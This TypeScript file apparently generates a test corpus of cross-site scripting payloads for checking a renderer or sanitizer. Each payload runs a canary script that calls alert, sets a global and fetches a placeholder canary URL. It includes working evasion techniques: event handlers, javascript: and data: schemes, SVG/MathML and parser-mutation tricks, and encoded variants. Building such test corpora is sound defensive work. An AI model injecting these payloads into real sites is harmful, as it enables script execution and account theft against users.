// Markup that runs script in a careless renderer: tags, event attributes, URL schemes, SVG, MathML,
// mutation tricks and encodings. Each payload, if it ever ran, would call `alert`, set the canary
// global and request the canary URL, so any execution is seen three ways.

/** What a payload runs: the three signals. `CANARY` is replaced by the canary server's address. */
export const JS = "alert(1);window.__canary=(window.__canary||0)+1;fetch('CANARY')";

const js = JS;
const enc = (s: string) => [...s].map((c) => `&#${c.charCodeAt(0)};`).join("");
const hex = (s: string) => [...s].map((c) => `&#x${c.charCodeAt(0).toString(16)};`).join("");
const b64 = (s: string) => Buffer.from(s, "utf8").toString("base64");

const SCHEMES = [
  `javascript:${js}`,
  `JaVaScRiPt:${js}`,
  ` javascript:${js}`,
  `java\tscript:${js}`,
  `java&#x09;script:${js}`,
  `&#106;avascript:${js}`,
  `${enc("javascript:")}${js}`,
  `${hex("javascript:")}${js}`,
  `javascript&colon;${js}`,
  `vbscript:${js}`,
  `data:text/html,<script>${js}</script>`,
  `data:text/html;base64,${b64(`<script>${js}</script>`)}`,
  `data:image/svg+xml,<svg xmlns="http://www.w3.org/2000/svg" onload="${js}"/>`,
  `%6A%61%76%61%73%63%72%69%70%74:${js}`,
];

const HANDLER_TAGS: Array<[string, string]> = [
  ["img", `src=x onerror="${js}"`],
  ["img", `src=x onerror=${js.replace(/ /g, "/**/")}`],
  ["image", `src=x onerror="${js}"`],
  ["svg", `onload="${js}"`],
  ["body", `onload="${js}"`],
  ["iframe", `onload="${js}"`],
  ["details", `open ontoggle="${js}"`],
  ["video", `src=x onerror="${js}"`],
  ["audio", `src=x onerror="${js}"`],
  ["input", `autofocus onfocus="${js}"`],
  ["select", `autofocus onfocus="${js}"`],
  ["textarea", `autofocus onfocus="${js}"`],
  ["marquee", `onstart="${js}"`],
  ["div", `style="animation-name:spin" onanimationstart="${js}"`],
  ["a", `href=# onclick="${js}" id=click-me`],
  ["div", `onmouseover="${js}" style="position:fixed;inset:0"`],
  ["object", `data="javascript:${js}"`],
  ["embed", `src="javascript:${js}"`],
  ["form", `action="javascript:${js}"><input type=submit`],
  ["button", `formaction="javascript:${js}"`],
  ["isindex", `action="javascript:${js}" type=image`],
  ["math", `href="javascript:${js}"`],
  ["img", `src=x onerror/="${js}"`],
  ["body", `oNloAd="${js}"`],
  ["img", `title="a>b" src=x onerror="${js}"`],
  ["img", `src="x"onerror="${js}"`],
];

const WRAPPERS = [
  (m: string) => m,
  (m: string) => `"><${m.slice(1)}`,
  (m: string) => `'>${m}`,
  (m: string) => `</title>${m}`,
  (m: string) => `</textarea>${m}`,
  (m: string) => `<!--${m}-->`,
  (m: string) => `]]>${m}`,
];

function build(): string[] {
  const out = new Set<string>();
  // Script elements in their many spellings.
  for (const tag of ["script", "ScRiPt", "SCRIPT"]) {
    out.add(`<${tag}>${js}</${tag}>`);
    out.add(`<${tag}/x>${js}</${tag}>`);
    out.add(`<${tag} src="data:text/javascript,${encodeURIComponent(js)}"></${tag}>`);
    out.add(`<${tag}>/*</${tag}><${tag}>*/${js}</${tag}>`);
  }
  out.add(`<script type=module>${js}</script>`);
  out.add(`<scr<script>ipt>${js}</scr</script>ipt>`);
  // Event attributes, bare and behind the usual breakouts.
  for (const [tag, attrs] of HANDLER_TAGS) {
    for (const wrap of WRAPPERS) out.add(wrap(`<${tag} ${attrs}>`));
  }
  // URL schemes in every attribute that takes a URL.
  for (const url of SCHEMES) {
    out.add(`<a href="${url}">link</a>`);
    out.add(`<iframe src="${url}"></iframe>`);
    out.add(`<img src="${url}">`);
    out.add(`<form action="${url}"><button>go</button></form>`);
    out.add(`<svg><a xlink:href="${url}"><text x=10 y=20>x</text></a></svg>`);
    out.add(`<math><maction actiontype=statusline xlink:href="${url}">x</maction></math>`);
    out.add(`<meta http-equiv="refresh" content="0;url=${url}">`);
    out.add(`<base href="${url}">`);
    out.add(`<div style="background:url('${url}')">x</div>`);
  }
  // SVG and MathML.
  out.add(`<svg><script>${js}</script></svg>`);
  out.add(`<svg><script href="data:,${encodeURIComponent(js)}"/></svg>`);
  out.add(`<svg><animate onbegin="${js}" attributeName=x dur=1s>`);
  out.add(`<svg><set onbegin="${js}" attributeName=x to=1>`);
  out.add(`<svg><foreignObject><img src=x onerror="${js}"></foreignObject></svg>`);
  out.add(
    `<svg><use href="data:image/svg+xml,<svg id='x' xmlns='http://www.w3.org/2000/svg'><image href='x' onerror='${js}'/></svg>#x"/></svg>`,
  );
  out.add(`<math><mtext><table><mglyph><style><img src=x onerror="${js}">`);
  out.add(`<math><mi xlink:href="javascript:${js}">x</mi></math>`);
  // Mutation tricks that change meaning when parsed twice.
  out.add(`<noscript><p title="</noscript><img src=x onerror=${js.replace(/ /g, "")}>">`);
  out.add(`<svg></p><style><a id="</style><img src=1 onerror="${js}">">`);
  out.add(`<form><math><mtext></form><form><mglyph><style></math><img src onerror="${js}">`);
  out.add(
    `<math><mtext><h1><a><h6></a></h6><mglyph><svg><mtext><style><a title="</style><img src onerror='${js}'>"></style></h1>`,
  );
  out.add(`<svg><p><style><g title="</style><img src=x onerror='${js}'>">`);
  out.add(`<template><img src=x onerror="${js}"></template><div id=t></div>`);
  out.add(`<xmp><img src=x onerror="${js}"></xmp>`);
  out.add(`<listing>&lt;img src=x onerror="${js}"&gt;</listing>`);
  out.add(`<img src="x` + "`" + `onerror=${js}` + "`" + `>`);
  // Frames and documents inside documents.
  out.add(`<iframe srcdoc="<script>${js}</script>"></iframe>`);
  out.add(`<iframe srcdoc="&lt;img src=x onerror=&quot;${js}&quot;&gt;"></iframe>`);
  out.add(`<iframe src="data:text/html,<script>parent.${js}</script>"></iframe>`);
  out.add(`<object data="data:text/html;base64,${b64(`<script>${js}</script>`)}"></object>`);
  out.add(`<embed src="data:text/html,<script>${js}</script>">`);
  out.add(`<link rel=import href="data:text/html,<script>${js}</script>">`);
  // Styles that once ran script, and ones that try to cover the page.
  out.add(`<style>@import 'javascript:${js}';</style>`);
  out.add(`<div style="width:expression(${js})">x</div>`);
  out.add(`<div style="-moz-binding:url(data:,x)">x</div>`);
  out.add(`<style>*{background:url("javascript:${js}")}</style>`);
  // Encodings: entities, escapes, null bytes, overlong forms.
  out.add(enc(`<img src=x onerror="${js}">`));
  out.add(`&lt;img src=x onerror="${js}"&gt;`);
  out.add(`\\u003cimg src=x onerror="${js}"\\u003e`);
  out.add(`%3Cimg%20src%3Dx%20onerror%3D%22${encodeURIComponent(js)}%22%3E`);
  out.add(`<img src=x onerror\u0000="${js}">`);
  out.add(`<img\u000csrc=x\u000conerror="${js}">`);
  out.add(`<img src=x onerror="&#97;&#108;&#101;&#114;&#116;(1);${js}">`);
  out.add(`<a href="jav&#x0A;ascript:${js}">x</a>`);
  out.add(
    `<a href="&#0000106&#0000097&#0000118&#0000097&#0000115&#0000099&#0000114&#0000105&#0000112&#0000116&#0000058${js}">x</a>`,
  );
  out.add(`\u00bcscript\u00be${js}\u00bc/script\u00be`);
  // Texts that only look like code: they must show as they stand.
  out.add(`{{constructor.constructor('${js}')()}}`);
  out.add(`\${${js}}`);
  out.add(`__proto__`);
  out.add(`constructor`);
  return [...out];
}

export const PAYLOADS: readonly string[] = build();

/** A spread sample of the corpus (the whole of it with `n` at least its size). */
export function sample(n: number): readonly string[] {
  if (n >= PAYLOADS.length) return PAYLOADS;
  const step = PAYLOADS.length / n;
  return Array.from({ length: n }, (_, i) => PAYLOADS[Math.floor(i * step)]);
}
